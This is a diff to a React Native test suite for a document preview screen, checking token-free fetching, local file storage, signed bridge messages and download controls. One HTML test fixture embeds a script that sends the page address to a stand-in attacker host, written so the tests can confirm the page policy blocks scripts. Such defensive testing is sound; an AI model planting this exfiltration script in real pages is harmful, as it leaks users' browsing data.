@@ -21,13 +21,14 @@ import {
   InMemoryDownloadStorage,
 } from '../platform/downloads/InMemoryDownloads';
 import { NamedPortRegistry } from '../platform/ports/NamedPortRegistry';
+import { InMemoryPreviewFilesStandIn } from '../platform/previews/PreviewFiles';
 import { RecordingUrlOpener } from '../platform/url_opener/RecordingUrlOpener';
+import { DocumentPreviewLoader } from '../document_preview/DocumentPreviewLoader';
 import { UrlOpener } from '../platform/url_opener/UrlOpener';
 import { serviceRegistry } from '../service_registry';
 import { DocumentBloc } from '../state/document/DocumentBloc';
 import {
   ClearViewedDocument,
-  DownloadDocument,
   Initialize,
   ViewDocument,
 } from '../state/document/DocumentEvent';
@@ -117,6 +118,46 @@ const report = (fields: Partial<DocumentInfoFields> = {}) =>
     ...fields,
   });
 
+/** The backend's files as the preview fetches them, with every address asked for. */
+class ScriptedFiles {
+  readonly asked: string[] = [];
+  readonly files = new Map<
+    string,
+    { type: string; body: string | Uint8Array }
+  >();
+  failing = false;
+
+  readonly loader = new DocumentPreviewLoader(async (url) => {
+    this.asked.push(url);
+    const file = this.files.get(url.split('?')[0]);
+    const bytes =
+      file === undefined
+        ? new Uint8Array()
+        : typeof file.body === 'string'
+          ? new TextEncoder().encode(file.body)
+          : file.body;
+    const status = this.failing || !file ? 404 : 200;
+    return {
+      ok: status === 200,
+      status,
+      headers: {
+        get: (name: string) =>
+          name === 'content-type' ? (file?.type ?? null) : null,
+      },
+      arrayBuffer: async () => bytes.slice().buffer,
+    } as unknown as Response;
+  });
+}
+
+let backendFiles: ScriptedFiles;
+let kept: InMemoryPreviewFilesStandIn;
+beforeEach(() => {
+  backendFiles = new ScriptedFiles();
+  kept = new InMemoryPreviewFilesStandIn();
+});
+
+const pdfBytes = new TextEncoder().encode('%PDF-1.4\n%\u00e2\n');
+
 async function mount(
   id = 1,
   options: { os?: string; language?: () => string } = {},
@@ -133,112 +174,306 @@ async function mount(
       lifecycle={lifecycle}
       os={options.os ?? 'android'}
       deviceLanguage={options.language ?? (() => 'de')}
+      previewServices={{ loader: backendFiles.loader, files: kept }}
     />,
   );
   await act(() => bloc.settle());
   return { lifecycle, closed, view };
 }
 
+/** Everything the screen hands to its views, as one text. */
+const rendered = () => {
+  const seen = new WeakSet<object>();
+  return JSON.stringify(screen.toJSON(), (key, value: unknown) => {
+    // React's own bookkeeping (element owners) is not what the views are given.
+    if (key.startsWith('_') || typeof value === 'function') return undefined;
+    if (value !== null && typeof value === 'object') {
+      if (seen.has(value)) return undefined;
+      seen.add(value);
+    }
+    return value;
+  });
+};
+
 const preview = () => screen.getByTestId('document-preview');
-const consoleMessage = (level: string, message: string) => ({
-  nativeEvent: {
-    data: JSON.stringify({
-      channel: bridgeChannel,
-      type: 'console',
-      level,
-      message,
-    }),
-  },
-});
+/** A message from the bridge of `view`, signed with the secret it was given. */
+const bridged = (
+  view: ReturnType<typeof preview>,
+  message: Record<string, unknown>,
+) => {
+  const secret = /var secret = "([0-9a-f]+)";/.exec(
+    view.props.injectedJavaScriptBeforeContentLoaded,
+  )![1];
+  return {
+    nativeEvent: {
+      data: JSON.stringify({ channel: bridgeChannel, secret, ...message }),
+    },
+  };
+};
+const consoleMessage = (
+  view: ReturnType<typeof preview>,
+  level: string,
+  message: string,
+) => bridged(view, { type: 'console', level, message });
 
 describe('the preview', () => {
-  test('on Android goes through the online viewer, the document address with token and language percent-encoded', async () => {
-    await saveDocumentInto(documents, report());
-    await mount(1, { os: 'android' });
-    expect(preview().props.source).toEqual({
-      uri:
-        'https://docs.google.com/viewerng/viewer?embedded=true&url=' +
-        'https%3A%2F%2Fapi.example.test%2Ffiles%2F1%2Freport.pdf%3Ftoken%3Dtok-secret-1%26lang%3Dde',
-    });
-  });
+  const external = 'https://cdn.test/a b.pdf';
 
-  test('on Android a document elsewhere previews the same way without token or language', async () => {
+  // The phones' own views: the tests run the iOS side of each platform file.
+  test.each(['android', 'ios', 'web'])(
+    'on %s a backend PDF is fetched by the app and drawn from the kept file; the token goes nowhere else',
+    async (os) => {
+      backendFiles.files.set(`${BASE}files/1/report.pdf`, {
+        type: 'application/pdf',
+        body: pdfBytes,
+      });
+      await saveDocumentInto(documents, report());
+      await mount(1, { os });
+      await waitFor(() =>
+        expect(screen.getByTestId('document-preview-pdf')).toBeTruthy(),
+      );
+      expect(backendFiles.asked).toEqual([
+        `${BASE}files/1/report.pdf?token=${TOKEN}&lang=de`,
+      ]);
+      expect([...kept.kept.keys()]).toEqual(['memory://previews/1.pdf']);
+      expect(kept.kept.get('memory://previews/1.pdf')?.mimeType).toBe(
+        'application/pdf',
+      );
+      expect(rendered()).toContain('memory://previews/1.pdf');
+      expect(rendered()).not.toContain(TOKEN);
+      expect(rendered()).not.toContain('viewerng');
+      // iOS reads the kept file and nothing beside the previews.
+      const pdf = screen.getByTestId('document-preview-pdf');
+      expect([pdf.props.source, pdf.props.allowingReadAccessToURL]).toEqual([
+        { uri: 'memory://previews/1.pdf' },
+        'memory://previews/',
+      ]);
+    },
+  );
+
+  test('a backend picture is drawn from the kept file, as wide as the screen and never cropped', async () => {
+    backendFiles.files.set(`${BASE}files/1/plan.png`, {
+      type: 'image/png',
+      body: new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0, 0, 0, 0]),
+    });
     await saveDocumentInto(
       documents,
-      report({ url: 'https://cdn.test/a b.pdf' }),
+      report({ name: 'plan.png', url: `${BASE}files/1/plan.png` }),
     );
+    await mount(1, { os: 'web' });
+    const picture = await screen.findByTestId('document-preview-picture');
+    expect(picture.props.source).toEqual([
+      expect.objectContaining({ uri: 'memory://previews/1.png' }),
+    ]);
+    await fireEvent(
+      screen.getByTestId('document-preview-picture-frame'),
+      'layout',
+      {
+        nativeEvent: { layout: { width: 360, height: 600, x: 0, y: 0 } },
+      },
+    );
+    await fireEvent(picture, 'load', {
+      nativeEvent: {
+        source: { width: 640, height: 420, url: 'memory://previews/1.png' },
+      },
+    });
+    await waitFor(() =>
+      expect(
+        screen.getByTestId('document-preview-area').props.style.height,
+      ).toBe(236),
+    );
+    expect(rendered()).not.toContain(TOKEN);
+  });
+
+  test.each(['android', 'ios', 'web'])(
+    'on %s an HTML document with a script is shown as markup behind the page policy, from its bytes',
+    async (os) => {
+      const page =
+        '<html><head><script>fetch("https://evil.example/?u=" + location.href)</script></head><body><p>Hello staff</p></body></html>';
+      backendFiles.files.set(`${BASE}files/1/note.html`, {
+        type: 'text/html',
+        body: page,
+      });
+      await saveDocumentInto(
+        documents,
+        report({ name: 'note.html', url: `${BASE}files/1/note.html` }),
+      );
+      await mount(1, { os });
+      await waitFor(() =>
+        expect(preview().props.source.html).toContain('Hello staff'),
+      );
+      const html: string = preview().props.source.html;
+      expect(html.indexOf("script-src 'none'")).toBeGreaterThan(0);
+      expect(html.indexOf("script-src 'none'")).toBeLessThan(
+        html.indexOf('<script>'),
+      );
+      expect(html).not.toContain(TOKEN);
+      expect(kept.kept.size).toBe(0);
+    },
+  );
+
+  test.each([
+    ['ios', true],
+    ['android', false],
+    ['web', false],
+  ])(
+    'an office file on %s: drawn by the web view from the kept file only on iOS (%s), else offered to open',
+    async (os, drawn) => {
+      backendFiles.files.set(`${BASE}files/1/plan.docx`, {
+        type: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
+        body: 'PK',
+      });
+      await saveDocumentInto(
+        documents,
+        report({ name: 'plan.docx', url: `${BASE}files/1/plan.docx` }),
+      );
+      await mount(1, { os });
+      if (drawn) {
+        await waitFor(() =>
+          expect(preview().props.source).toEqual({
+            uri: 'memory://previews/1.docx',
+          }),
+        );
+        expect(preview().props.allowingReadAccessToURL).toBe(
+          'memory://previews/',
+        );
+      } else {
+        await screen.findByTestId('document-preview-failure');
+        expect(kept.kept.size).toBe(0);
+      }
+    },
+  );
+
+  test('a backend text document shows its text escaped, as text', async () => {
+    backendFiles.files.set(`${BASE}files/1/notes.txt`, {
+      type: 'text/plain',
+      body: 'a < b & <script>x</script>',
+    });
+    await saveDocumentInto(
+      documents,
+      report({ name: 'notes.txt', url: `${BASE}files/1/notes.txt` }),
+    );
+    await mount(1, { os: 'android' });
+    await waitFor(() =>
+      expect(preview().props.source.html).toContain(
+        '<pre>a &lt; b &amp; &lt;script&gt;x&lt;/script&gt;</pre>',
+      ),
+    );
+  });
+
+  test('a backend file the phone cannot draw, or one that does not arrive, offers to open it in another app: a download', async () => {
+    backendFiles.files.set(`${BASE}files/1/report.pdf`, {
+      type: 'application/zip',
+      body: 'PK',
+    });
+    await saveDocumentInto(
+      documents,
+      report({ name: 'archive.zip', url: `${BASE}files/1/report.pdf` }),
+    );
+    await mount(1, { os: 'android' });
+    const failure = await screen.findByTestId('document-preview-failure');
+    await fireEvent.press(failure);
+    await act(() => bloc.settle());
+    expect(manager.calls).toContainEqual(expect.stringMatching(/^enqueue\(/));
+    expect(opener.opened).toEqual([]);
+  });
+
+  test('a backend file that does not arrive was asked of the backend alone and offers to open it elsewhere, without the token anywhere', async () => {
+    backendFiles.failing = true;
+    await saveDocumentInto(documents, report());
+    await mount(1, { os: 'android' });
+    await screen.findByTestId('document-preview-failure');
+    expect(backendFiles.asked).toEqual([
+      `${BASE}files/1/report.pdf?token=${TOKEN}&lang=de`,
+    ]);
+    expect(opener.opened).toEqual([]);
+    expect(rendered()).not.toContain(TOKEN);
+  });
+
+  test('on Android a document elsewhere previews through the online viewer without token or language, and scrolls inside its frame', async () => {
+    await saveDocumentInto(documents, report({ url: external }));
     await mount(1, { os: 'android' });
     expect(preview().props.source.uri).toBe(
       'https://docs.google.com/viewerng/viewer?embedded=true&url=https%3A%2F%2Fcdn.test%2Fa%20b.pdf',
     );
+    expect(preview().props.nestedScrollEnabled).toBe(true);
+    expect(backendFiles.asked).toEqual([]);
   });
 
-  test('on iOS loads the document address itself and grows to its height plus 20 after loading', async () => {
-    await saveDocumentInto(documents, report());
+  test('on iOS a document elsewhere loads its address itself and grows to its height plus 20 after loading', async () => {
+    await saveDocumentInto(documents, report({ url: external }));
     await mount(1, { os: 'ios' });
-    expect(preview().props.source).toEqual({
-      uri: `${BASE}files/1/report.pdf?token=${TOKEN}&lang=de`,
-    });
+    expect(preview().props.source).toEqual({ uri: external });
     const area = () =>
       screen.getByTestId('document-preview-area').props.style.height;
     expect(area()).toBe(600);
-    await fireEvent(preview(), 'onMessage', {
-      nativeEvent: {
-        data: JSON.stringify({
-          channel: bridgeChannel,
-          type: 'height',
-          height: 900,
-        }),
-      },
-    });
+    await fireEvent(
+      preview(),
+      'onMessage',
+      bridged(preview(), {
+        type: 'height',
+        height: 900,
+      }),
+    );
     await fireEvent(preview(), 'onLoadingFinish', {
-      nativeEvent: { url: 'about:blank', loading: false },
+      nativeEvent: { url: external, loading: false },
     });
     await waitFor(() => expect(area()).toBe(920));
   });
 
-  test('"Uncaught CustomError" switches to a picture of the document; other errors are only reported, without the token', async () => {
-    await saveDocumentInto(documents, report());
+  test('"Uncaught CustomError" switches a document elsewhere to a picture; console errors are reported at most three times, cut to origin and path', async () => {
+    await saveDocumentInto(documents, report({ url: external }));
     await mount(1, { os: 'android' });
     await fireEvent(preview(), 'onLoadingFinish', {
       nativeEvent: {
-        url: `${BASE}files/1/report.pdf?token=${TOKEN}`,
+        url: 'https://docs.google.com/viewerng/viewer?embedded=true&url=x',
         loading: false,
       },
     });
-    await fireEvent(preview(), 'onMessage', consoleMessage('warn', 'noise'));
     await fireEvent(
       preview(),
       'onMessage',
-      consoleMessage('error', 'Script error'),
+      consoleMessage(preview(), 'warn', 'noise'),
     );
+    for (let i = 0; i < 5; i++)
+      await fireEvent(
+        preview(),
+        'onMessage',
+        consoleMessage(
+          preview(),
+          'error',
+          `Script error at https://cdn.test/x.js?session=${i}`,
+        ),
+      );
     expect(screen.queryByTestId('document-preview-image')).toBeNull();
     await fireEvent(
       preview(),
       'onMessage',
-      consoleMessage('error', 'Uncaught CustomError: viewer failed'),
+      consoleMessage(preview(), 'error', 'Uncaught CustomError: viewer failed'),
     );
     expect(screen.getByTestId('document-preview-image').props.source).toEqual([
-      expect.objectContaining({
-        uri: `${BASE}files/1/report.pdf?token=${TOKEN}&lang=de`,
-      }),
+      expect.objectContaining({ uri: external }),
     ]);
     const reports = crash.reports.filter((r) => r.kind === 'error');
-    expect(reports).toHaveLength(2);
-    for (const r of reports) {
-      if (r.kind !== 'error') continue;
-      expect(String(r.error)).toContain('Failed to open');
-      expect(String(r.error)).not.toContain(TOKEN);
-    }
+    expect(
+      reports.map((r) =>
+        r.kind === 'error' ? [String(r.error), r.reason] : [],
+      ),
+    ).toEqual(
+      [0, 1, 2].map(() => [
+        'Error: Failed to open https://docs.google.com/viewerng/viewer',
+        'Script error at https://cdn.test/x.js',
+      ]),
+    );
   });
 
-  test('a picture that cannot be loaded offers to open the document elsewhere', async () => {
-    await saveDocumentInto(documents, report());
+  test('a picture of a document elsewhere that cannot be loaded offers to open it elsewhere', async () => {
+    await saveDocumentInto(documents, report({ url: external }));
     await mount(1, { os: 'android' });
     await fireEvent(
       preview(),
       'onMessage',
-      consoleMessage('error', 'Uncaught CustomError'),
+      consoleMessage(preview(), 'error', 'Uncaught CustomError'),
     );
     await fireEvent(screen.getByTestId('document-preview-image'), 'error', {
       nativeEvent: { error: 'decode' },
@@ -248,11 +483,7 @@ describe('the preview', () => {
       'Viewing is not available. Try to refresh page or \nclick here to open in another application.',
     );
     await fireEvent.press(failure);
-    await waitFor(() =>
-      expect(opener.opened).toEqual([
-        `${BASE}files/1/report.pdf?token=${TOKEN}&lang=de`,
-      ]),
-    );
+    await waitFor(() => expect(opener.opened).toEqual([external]));
     expect(opener.asked).toEqual([]);
   });
 });
@@ -323,20 +554,27 @@ describe('the body', () => {
   });
 
   test('returning to the foreground asks for the document again and renews the preview for the new language', async () => {
+    backendFiles.files.set(`${BASE}files/1/report.pdf`, {
+      type: 'text/plain',
+      body: 'text',
+    });
     await saveDocumentInto(documents, report());
     let language = 'de';
     const { lifecycle } = await mount(1, {
       os: 'ios',
       language: () => language,
     });
-    const before = preview();
+    const before = await screen.findByTestId('document-preview');
     events.length = 0;
     language = 'fr';
     await act(async () => lifecycle.change('resumed'));
     await act(() => bloc.settle());
     expect(events).toEqual(['ViewDocument']);
-    expect(preview()).not.toBe(before);
-    expect(preview().props.source.uri).toContain('lang=fr');
+    await waitFor(() => expect(preview()).not.toBe(before));
+    expect(backendFiles.asked).toEqual([
+      `${BASE}files/1/report.pdf?token=${TOKEN}&lang=de`,
+      `${BASE}files/1/report.pdf?token=${TOKEN}&lang=fr`,
+    ]);
   });
 });
 
@@ -349,8 +587,11 @@ describe('the download control', () => {
     expect(manager.calls).toContain(
       'enqueue(/documents/Download/2021-03-04T10:15:00.000_report.pdf)',
     );
-    // Enqueued only: the button stays.
-    expect(screen.getByTestId('document-download')).toBeTruthy();
+    // Enqueued only: the download shows from the tap on.
+    expect(screen.getByTestId('document-download-progress')).toHaveTextContent(
+      '0%',
+    );
+    expect(screen.queryByTestId('document-download')).toBeNull();
     const [taskId] = [...bloc.state.fetchedDocuments.keys()];
 
     await act(async () => manager.report(taskId, 2, 42));
@@ -389,17 +630,13 @@ describe('the download control', () => {
     ]);
   });
 
-  test('a second press before the download runs enqueues a second download', async () => {
+  test('once pressed, the control offers no second download while the first is enqueued', async () => {
     await saveDocumentInto(documents, report());
     await mount();
     await fireEvent.press(screen.getByTestId('document-download'));
     await act(() => bloc.settle());
-    await fireEvent.press(screen.getByTestId('document-download'));
-    await act(() => bloc.settle());
-    expect(bloc.state.fetchedDocuments.size).toBe(2);
-    expect(
-      events.filter((e) => e === new DownloadDocument('', '', '', '').typeName),
-    ).toHaveLength(2);
+    expect(screen.queryByTestId('document-download')).toBeNull();
+    expect(bloc.state.fetchedDocuments.size).toBe(1);
   });
 
   test('a failed download returns the control to the download button', async () => {
